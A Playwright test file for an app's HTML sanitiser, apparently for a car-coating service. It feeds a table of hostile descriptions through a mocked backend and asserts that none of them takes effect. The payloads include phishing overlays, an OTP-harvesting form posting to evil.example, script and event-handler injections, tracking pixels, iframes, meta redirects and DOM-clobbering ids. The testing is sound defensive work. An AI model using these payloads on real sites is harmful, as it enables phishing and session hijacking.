import { expect, test, type Page } from '@playwright/test';
import { signIn } from './support';

const ownPicture = '/public/admin/assets/images/users/profile.png';

// Hostile descriptions as a backend could send them; each shows as the description of one coating offer.
const attacks: [name: string, html: string][] = [
  [
    'an overlay made of the app’s own classes',
    '<div class="fixed inset-0 z-50 bg-white"><h1>Session expired</h1><a href="https://evil.example/login">Sign in again</a></div>',
  ],
  [
    'an overlay made of inline style',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">Sign in again</div>',
  ],
  [
    'an image map over a picture',
    `<img src="${ownPicture}" usemap="#m" width="300" height="120"><map name="m"><area shape="rect" coords="0,0,300,120" href="/wallet"></map>`,
  ],
  [
    'remote tracking pixels',
    '<img src="https://evil.example/pixel.gif" width="1" height="1"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="https://evil.example/2x.gif 2x">',
  ],
  [
    'scripts and handlers',
    '<img src="x" onerror="window.hijacked=1"><script>window.hijacked=2</script><svg onload="window.hijacked=3"></svg><a href="javascript:window.hijacked=4">tap</a>',
  ],
  [
    'a form that asks for the code',
    '<form action="https://evil.example/steal"><input name="otp" placeholder="Enter OTP"><button>Verify</button></form>',
  ],
  [
    'frames and plugins',
    '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
  ],
  [
    'the top layer and dialogs',
    '<div popover="manual" id="p">Sign in again</div><button popovertarget="p">Open</button><dialog open>Sign in again</dialog>',
  ],
  ['ids that clobber the page', '<img id="app" name="splash"><a id="root" href="#">x</a>'],
  [
    'redirects and a new base',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><a href="/x">rel</a>',
  ],
  ['a huge picture', `<img src="${ownPicture}" width="5000" height="5000">`],
  ['a long unbroken word', `<p>${'W'.repeat(400)}</p><table><tr><td>${'cell '.repeat(80)}</td></tr></table>`],
];

async function openOffer(page: Page, name: string): Promise<void> {
  await page.getByText(name, { exact: true }).click();
  await expect(page.getByRole('heading', { name })).toBeVisible();
}

test.describe('backend HTML shows as content, never as chrome', () => {
  test.use({ geolocation: { latitude: 23.34316, longitude: 85.3094 }, permissions: ['geolocation'] });

  test('the attack table', async ({ page, context }) => {
    test.setTimeout(120_000);
    const remote: string[] = [];
    // A link may open the other site in a window of its own; the app's page itself must never load from it.
    await context.route('https://evil.example/**', (route) => route.abort());
    context.on('page', (opened) => void opened.close());
    page.on('request', (request) => {
      if (request.url().startsWith('https://evil.example/')) remote.push(request.url());
    });
    await page.route('**/api/coating_services', (route) =>
      route.fulfill({
        json: {
          status: true,
          services: attacks.map(([name, html], index) => ({
            id: index + 1,
            name: `Case ${index + 1}`,
            image_path: 'missing.png',
            warranty: 1,
            duration: name,
            description: `<p>Text of case ${index + 1}</p>${html}`,
          })),
        },
      }),
    );
    await signIn(page);
    const appUrl = page.url();

    for (const [index, [name]] of attacks.entries()) {
      await test.step(name, async () => {
        await openOffer(page, `Case ${index + 1}`);
        const view = page.getByTestId('html-view');
        await expect(view.getByText(`Text of case ${index + 1}`)).toBeVisible();
        // Whatever can be tapped in it is tapped: the app's window must stay where it is.
        for (const target of await view.locator('a, img').all()) {
          const area = await target.boundingBox();
          if (area && area.width > 0 && area.height > 0) await target.click({ force: true });
        }
        const box = await view.boundingBox();
        const outside = await view.evaluate((root) => {
          const frame = root.getBoundingClientRect();
          return [...root.querySelectorAll('*')]
            .map((element) => ({ element, rect: element.getBoundingClientRect() }))
            .filter(
              ({ rect }) =>
                rect.width > 0 &&
                (rect.left < frame.left - 1 ||
                  rect.top < frame.top - 1 ||
                  rect.right > frame.right + 1 ||
                  rect.bottom > frame.bottom + 1),
            )
            .map(({ element }) => element.outerHTML.slice(0, 80));
        });
        expect(box?.width).toBeLessThanOrEqual(page.viewportSize()?.width ?? 0);
        expect(outside).toEqual([]);
        expect(
          await view.locator('[class], [style], [id], form, input, button, iframe, object, embed, map, area').count(),
        ).toBe(0);
        for (const link of await view.locator('a').all()) {
          await expect(link).toHaveAttribute('target', '_blank');
          await expect(link).toHaveAttribute('rel', /noopener/);
        }
        expect(page.url()).toBe(appUrl);
        await page.getByRole('button', { name: 'Back' }).click();
        await expect(page.getByText('Case 1', { exact: true })).toBeVisible();
      });
    }

    expect(await page.evaluate(() => (window as unknown as { hijacked?: number }).hijacked)).toBeUndefined();
    expect(await page.evaluate(() => document.getElementById('app')?.tagName)).toBe('DIV');
    expect(remote).toEqual([]);
  });

  test('the backend’s own pictures and plain structure stay', async ({ page, context }) => {
    await context.route('https://example.com/**', (route) => route.fulfill({ contentType: 'text/html', body: 'more' }));
    await page.route('**/api/coating_services', (route) =>
      route.fulfill({
        json: {
          status: true,
          services: [
            {
              id: 1,
              name: 'Plain Coat',
              image_path: 'missing.png',
              warranty: 1,
              duration: '1 Day',
              description: `<h2>Why</h2><ul><li>Gloss</li></ul><img src="${ownPicture}" alt="Finish"><a href="https://example.com/more">More</a>`,
            },
          ],
        },
      }),
    );
    await signIn(page);
    await openOffer(page, 'Plain Coat');
    const view = page.getByTestId('html-view');
    await expect(view.getByRole('heading', { name: 'Why' })).toBeVisible();
    await expect(view.getByRole('listitem')).toHaveText(['Gloss']);
    await expect(view.getByRole('img', { name: 'Finish' })).toHaveJSProperty('complete', true);
    expect(
      await view.getByRole('img', { name: 'Finish' }).evaluate((img: HTMLImageElement) => img.naturalWidth),
    ).toBeGreaterThan(0);
    const popup = page.waitForEvent('popup');
    await view.getByRole('link', { name: 'More' }).click();
    expect((await popup).url()).toContain('example.com/more');
  });
});
